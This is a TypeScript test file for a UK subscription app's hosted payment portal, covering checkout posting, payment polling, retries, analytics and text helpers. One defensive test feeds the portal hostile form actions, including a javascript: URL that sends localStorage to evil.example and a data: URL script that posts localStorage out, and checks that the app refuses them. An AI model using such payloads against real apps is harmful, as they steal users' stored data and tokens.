import { act, screen } from '@testing-library/react';
import userEvent from '@testing-library/user-event';
import { afterAll, afterEach, beforeAll, describe, expect, it, vi } from 'vitest';
import { resetSubscriptionStore } from '../../../sandbox/subscription/store';
import { closeAllDialogs } from '../../../tests/support/account_screen_kit';
import { recordAnalytics } from '../../../tests/support/analytics_recorder';
import { installFakeHostedPages, pageArrives, type FakePage } from '../../../tests/support/fake_hosted_page';
import {
  openJourneyHost,
  settle,
  checkOutFirstProductInFull,
  type JourneyHost,
} from '../../../tests/support/journey_screen_kit';
import { addFault, setUpServiceBackend } from '../../../tests/support/service_test_kit';
import { urlHost } from '../../helpers/functions';
import { getOrdinalSuffix } from '../../helpers/renewal_text';
import { AppLocalizationsEnGb } from '../../l10n/app_localizations_en_gb';
import { PaymentState } from '../../providers/subscription_provider';
import { PaymentCheckSettings } from './payment_check';
import {
  _parseHtmlDescriptionString,
  _parseHtmlTitleString,
  getPaymentDueValue,
  poundsOf,
} from './payment_results';
import { offerIdOf } from '../../../tests/support/offer_ids';
import { seededEndUk } from '../../../tests/support/seed_dates';

const kit = setUpServiceBackend({ region: 'UK', texts: new AppLocalizationsEnGb(), freshData: false });
const stand = () => kit.backend.sandbox.app.subscriptionStore;
const HARRIET = offerIdOf('WAR-UK-400501');
const PORTAL = '/SubscriptionOrRenewalsPaymentPortalScreen';

const fake = installFakeHostedPages();
const settings = { ...PaymentCheckSettings };
beforeAll(() => {
  PaymentCheckSettings.delayMs = 5;
  PaymentCheckSettings.attempts = 3;
});
afterAll(() => {
  Object.assign(PaymentCheckSettings, settings);
  fake.restore();
});
afterEach(() => {
  closeAllDialogs();
  resetSubscriptionStore(stand());
  fake.pages.length = 0;
});

/** Harriet verified, quoted and checked out for her first product in full, on the portal. */
async function openPortal(offer = HARRIET): Promise<{ host: JourneyHost; page: FakePage; tx: string }> {
  const host = await openJourneyHost(kit, offer, new AppLocalizationsEnGb());
  const p = host.provider;
  await checkOutFirstProductInFull(host);
  host.sent.length = 0;
  await act(async () => void host.nav.pushNamed(PORTAL));
  await vi.waitFor(() => expect(fake.pages.length).toBe(1));
  return { host, page: fake.last(), tx: p.transactionId! };
}

const detailAsks = (host: JourneyHost, tx: string) =>
  host.sent.filter((r) => r.path.includes(`/paymentdetails/${tx}`)).length;
const settle_ = (tx: string, status: 'SUCCESS' | 'FAILURE') => {
  stand().transactions.get(tx)!.status = status;
};
/** The service settles the payment and its page returns to the app's receipt address. */
async function paidAndBack(page: FakePage, tx: string, status: 'SUCCESS' | 'FAILURE'): Promise<void> {
  settle_(tx, status);
  await pageArrives(
    page,
    `${new URL(page.action!).origin}/subscription/hosted-payment/paymentInfo?transactionId=${tx}`,
  );
}

/** Pays a checkout on the stand-in's card page, opened by the checkout's form, as the customer would. */
async function payOnCardPage(form: Record<string, unknown>): Promise<void> {
  const page = `${kit.backend.url}/subscription/hosted-payment`;
  const post = (url: string, fields: Record<string, string>) =>
    fetch(url, {
      method: 'POST',
      headers: { 'content-type': 'application/x-www-form-urlencoded' },
      body: new URLSearchParams(fields),
      redirect: 'manual',
    });
  const sent = Object.fromEntries(Object.entries(form).map(([k, v]) => [k, String(v)]));
  const html = await (await post(page, sent)).text();
  const fields: Record<string, string> = {};
  // Its hidden fields and its card field, with the test card the page holds.
  for (const m of html.matchAll(/<input (?:type="hidden" )?name="([^"]+)" value="([^"]*)"/g)) {
    fields[m[1]!] = m[2]!
      .replace(/&quot;/g, '"')
      .replace(/&#39;/g, "'")
      .replace(/&amp;/g, '&');
  }
  await post(`${page}/complete`, { ...fields, outcome: 'accept' });
}

describe('the payment portal', () => {
  it('posts the checkout form and checks the payment only when its own page returns', async () => {
    const { host, page, tx } = await openPortal();
    expect(page.action).toBe(host.provider.checkoutResponse!.data!.url);
    expect(page.html).toContain(`name="transaction_uuid" value="${tx}"`);
    expect(screen.getByTestId('RedirectNotice')).toBeInTheDocument();
    const origin = new URL(page.action!).origin;
    settle_(tx, 'SUCCESS');
    for (const url of [
      `https://evil.example/subscription/hosted-payment/paymentInfo?transactionId=${tx}`,
      `${origin}/subscription/hosted-payment/checkout_update?transactionId=${tx}`,
      `${origin}/subscription/hosted-payment?next=paymentinfo`,
    ]) {
      await pageArrives(page, url);
    }
    expect(detailAsks(host, tx)).toBe(0);
    await pageArrives(page, `${origin}/subscription/hosted-payment/paymentInfo?transactionId=${tx}`);
    await vi.waitFor(() => expect(host.provider.paymentState).toBe(PaymentState.SuccessPayment));
    expect(screen.getByText('Purchase Successful')).toBeInTheDocument();
    expect(screen.getByText('You’re covered')).toBeInTheDocument();
    expect(detailAsks(host, tx)).toBe(1);
  });

  it('a payment for an offer another checkout already bought shows the refusal, never a purchase', async () => {
    const { host, page, tx } = await openPortal();
    // The same order checked out again, say on another phone, and paid there first.
    const session = [...stand().sessions.values()].find(
      (s) => s.invitationOfferId === HARRIET && s.verified,
    )!;
    const other = await fetch(`${kit.backend.url}/subscription/auth/checkout`, {
      method: 'POST',
      headers: { 'content-type': 'application/json', 'x-api-key': session.key },
      body: JSON.stringify(host.provider.checkoutRequest),
    });
    const otherForm = ((await other.json()) as { data: { payload: Record<string, unknown> } }).data.payload;
    await payOnCardPage(otherForm);
    await payOnCardPage(host.provider.checkoutResponse!.data!.payload!);
    await pageArrives(
      page,
      `${new URL(page.action!).origin}/subscription/hosted-payment/paymentInfo?transactionId=${tx}`,
    );
    await vi.waitFor(() => expect(host.provider.paymentState).toBe(PaymentState.FailedPayment));
    expect(screen.getByText('Error With Payment')).toBeInTheDocument();
    expect(screen.getByRole('heading', { name: 'Already purchased' })).toBeInTheDocument();
    expect(
      screen.getByText(/This offer has already been purchased\. No money was taken\./),
    ).toBeInTheDocument();
    expect(screen.queryByText('Purchase Successful')).toBeNull();
  });

  it('asks again while the payment is pending, once however many returns arrive, and fails at the bound', async () => {
    const { host, page, tx } = await openPortal();
    const back = `${new URL(page.action!).origin}/subscription/hosted-payment/paymentInfo?transactionId=${tx}`;
    await pageArrives(page, back);
    await pageArrives(page, back);
    await vi.waitFor(() => expect(host.provider.paymentState).toBe(PaymentState.FailedPayment));
    expect(detailAsks(host, tx)).toBe(PaymentCheckSettings.attempts);
    expect(screen.getByText('Error With Payment')).toBeInTheDocument();
  });

  it('a declined payment offers the way back to a fresh card page', async () => {
    const { host, page, tx } = await openPortal();
    await paidAndBack(page, tx, 'FAILURE');
    await screen.findByText('Your payment did not go through');
    expect(
      screen.getByText(/No money was taken\.\s*Please try again or use another card\./),
    ).toBeInTheDocument();
    expect(screen.queryByText('Tap the button to return to the Secure Checkout screen')).toBeNull();
    await userEvent.click(screen.getByRole('button', { name: 'Return to secure checkout' }));
    await vi.waitFor(() => expect(fake.pages.length).toBe(2));
    expect(page.disposed).toBe(true);
    expect(host.provider.transactionId).not.toBe(tx);
    expect(fake.last().html).toContain(`value="${host.provider.transactionId!}"`);
  });

  it.each([
    [
      'with an error body',
      { displayTitle: 'Retry closed', displayMessage: '<p>Call us.</p>' },
      'Retry closed',
      'Call us.',
    ],
    ['without one', undefined, 'Error', 'Something went wrong'],
  ])('a refused retry %s says so and leaves the failed screen', async (_case, error, title, message) => {
    const { page, tx } = await openPortal();
    await paidAndBack(page, tx, 'FAILURE');
    await screen.findByText('Your payment did not go through');
    await addFault(kit.backend, {
      kind: 'answer',
      status: 409,
      pathPrefix: '/subscription/auth/transactionRetry',
      body: { data: null, statusCode: 409, isSuccess: false, ...(error ? { error } : {}) },
    });
    await userEvent.click(screen.getByRole('button', { name: 'Return to secure checkout' }));
    await screen.findByText(message);
    expect(screen.getAllByText(title).length).toBeGreaterThan(0);
    await settle();
    expect(screen.getByTestId('PaymentFailed')).toBeInTheDocument();
    expect(fake.pages.length).toBe(1);
  });
});

describe('the portal without a page', () => {
  it('with no payment form says so and returns to the journey', async () => {
    const { host } = await openPortal();
    await act(async () => void host.nav.pop());
    host.provider.checkoutResponse = undefined;
    await act(async () => void host.nav.pushNamed(PORTAL));
    await screen.findByText('Something went wrong');
    await settle();
    expect(host.stack()).not.toContain(PORTAL);
  });

  it.each([
    'javascript:fetch("https://evil.example/?"+JSON.stringify(localStorage))',
    'data:text/html,<script>parent.postMessage(localStorage,"*")</script>',
    'https://evil.example/subscription/hosted-payment',
  ])('with a form the service would post to %s opens nothing: it says so and returns', async (action) => {
    const { host } = await openPortal();
    await act(async () => void host.nav.pop());
    host.provider.checkoutResponse!.data!.url = action;
    await act(async () => void host.nav.pushNamed(PORTAL));
    await screen.findByText('Something went wrong');
    await settle();
    expect(host.stack()).not.toContain(PORTAL);
    expect(fake.pages).toHaveLength(1);
  });

  it('with a page that fails to load only ends the busy state: the customer stays on it', async () => {
    const { host, page } = await openPortal();
    await act(async () => page.events.started(page.action!));
    expect(host.provider.isBusy).toBe(true);
    await act(async () => page.events.error(page.action!));
    await settle();
    expect(host.provider.isBusy).toBe(false);
    expect(host.stack().at(-1)).toBe(PORTAL);
    expect(page.disposed).toBe(false);
    expect(screen.queryByText('Something went wrong')).toBeNull();
  });
});

describe('the result screens', () => {
  it('report the failed step once per showing, not on every redraw, with the transaction alone', async () => {
    const { named } = recordAnalytics();
    const { host, page, tx } = await openPortal();
    await paidAndBack(page, tx, 'FAILURE');
    await screen.findByText('Your payment did not go through');
    for (let i = 0; i < 3; i++) await act(async () => host.provider.setIsLoading(i % 2 === 0));
    await settle();
    const steps = stand().events.filter((e) => e['event'] === 'ERROR' && e['screen'] === 'PAYMENT_STATUS');
    expect(steps).toHaveLength(1);
    expect(named('RenewalsPaymentFailureScreenShown')).toEqual([{ transactionId: tx }]);
  });
});

describe('the success screen', () => {
  it('reports its showing once with the transaction alone, and each tap with the offer and transaction', async () => {
    const { named } = recordAnalytics();
    const opened = vi.spyOn(urlHost, 'open').mockImplementation(() => {});
    const { host, page, tx } = await openPortal();
    await paidAndBack(page, tx, 'SUCCESS');
    await screen.findByText('Initial Payment submitted:');
    // The cover starts on the day the offer named: when the renewed contract ends.
    expect(screen.getByText(/Your contract will be effective starting/).textContent).toContain(
      seededEndUk('WAR-UK-400501'),
    );
    const offerId = host.provider.subscriptionToken!.data!.offerId;
    for (let i = 0; i < 3; i++) await act(async () => host.provider.setIsLoading(i % 2 === 0));
    await userEvent.click(screen.getAllByText('See our Terms & Conditions for full details.')[0]!);
    await userEvent.click(screen.getByRole('button', { name: 'Manage Account' }));
    // Nobody is signed in: the journey gives way to the entry screen once the sign-in code has loaded.
    await vi.waitFor(() => expect(host.stack()).not.toContain('/subscriptionAndRenewalsRedirectionScreen'));
    const tapped = { offerId, transactionId: tx, screen: 'PAYMENT_STATUS' };
    expect({
      checked: named('RenewalsGetPaymentDetailsSuccess'),
      shown: named('RenewalsPaymentSuccessScreenShown'),
      terms: named('RenewalsTapTermsAndConditions'),
      manage: named('RenewalsTapManageAccount'),
    }).toEqual({
      checked: [{ transactionId: tx }],
      shown: [{ transactionId: tx }],
      terms: [tapped],
      manage: [tapped],
    });
    const steps = stand().events.filter((e) => e['event'] === 'NEXT' && e['screen'] === 'PAYMENT_STATUS');
    expect(steps.map((e) => e['eventType'])).toEqual(['SUCCESS']);
    expect(opened).toHaveBeenCalledTimes(1);
    opened.mockRestore();
    // The reset behind Manage Account redraws the portal: the paid form must not go out again.
    expect(fake.pages).toHaveLength(1);
  });
});

describe('the unified portal', () => {
  it('opens the unified page and posts no checkout form, not even when the reset behind Manage Account redraws it', async () => {
    const { host, page, tx } = await openPortal(offerIdOf('KEY-UK-400503'));
    expect(new URL(page.url!).pathname).toBe('/unified-checkout');
    settle_(tx, 'SUCCESS');
    await pageArrives(
      page,
      `${new URL(page.url!).origin}/renewals/hosted-payment/paymentInfo?transactionId=${tx}`,
    );
    await screen.findByText('Purchase Successful');
    await userEvent.click(screen.getByRole('button', { name: 'Manage Account' }));
    await vi.waitFor(() => expect(host.stack()).not.toContain('/subscriptionAndRenewalsRedirectionScreen'));
    expect(fake.pages.map((p) => p.html)).toEqual([undefined]);
  });
});

describe('the unified portal and its addresses', () => {
  it.each(['http://pay.example', 'http://127.0.0.1:1'])(
    'is not opened at the plain-http %s: it says so and returns to the journey',
    async (base) => {
      const { host } = await openPortal(offerIdOf('KEY-UK-400503'));
      await act(async () => void host.nav.pop());
      host.provider.quoteRenewal!.data!.redirectUrl = `${base}/renewals`;
      await act(async () => void host.nav.pushNamed(PORTAL));
      await screen.findByText('Something went wrong');
      await settle();
      expect(host.stack()).not.toContain(PORTAL);
      expect(fake.pages).toHaveLength(1);
    },
  );

  it('starts no check for a return without a usable transaction id', async () => {
    const { host, page, tx } = await openPortal(offerIdOf('KEY-UK-400503'));
    settle_(tx, 'SUCCESS');
    const back = `${new URL(page.url!).origin}/renewals/hosted-payment/paymentInfo`;
    for (const url of [back, `${back}?transactionId=`, `${back}?transactionId=made-up-42`]) {
      await pageArrives(page, url);
    }
    await settle();
    expect(host.sent.filter((r) => r.path.includes('/paymentdetails'))).toEqual([]);
    expect(screen.queryByText('Something went wrong')).toBeNull();
    expect(host.provider.transactionId).toBe(tx);
    expect(host.provider.paymentState).toBe(PaymentState.InitialPayment);
    await pageArrives(page, `${back}?transactionId=${tx}`);
    await vi.waitFor(() => expect(host.provider.paymentState).toBe(PaymentState.SuccessPayment));
    expect(detailAsks(host, tx)).toBe(1);
  });
});

describe('the result texts', () => {
  it.each([
    ['<p class="title">T</p><p class="description">One</p>', 'T', 'One\nOne'],
    ['<p class="description">A</p><p class="description">B</p><p class="description">C</p>', '', 'A\nC'],
    ['<p>None</p>', '', ''],
  ])('%s reads as title %j and description %j', (html, title, description) => {
    expect(_parseHtmlTitleString(html)).toBe(title);
    expect(_parseHtmlDescriptionString(html)).toBe(description);
  });

  it.each([
    [1, '1st'],
    [2, '2nd'],
    [3, '3rd'],
    [4, '4th'],
    [11, '11th'],
    [12, '12th'],
    [13, '13th'],
    [21, '21st'],
    [22, '22nd'],
    [23, '23rd'],
    [31, '31st'],
    [111, '111th'],
  ])('%i is written %s', (n, text) => {
    expect(getOrdinalSuffix(n)).toBe(text);
  });

  it.each([
    ['49.5', '£49.50'],
    ['12', '£12.00'],
    ['', ''],
    [undefined, ''],
    ['abc', ''],
  ])('the amount %j shows as %j', (amount, text) => {
    expect(poundsOf(amount)).toBe(text);
  });

  it('the monthly due day comes from the start date', () => {
    expect(getPaymentDueValue('2027-01-22')).toBe('22nd');
    expect(getPaymentDueValue(undefined)).toBe('');
  });
});
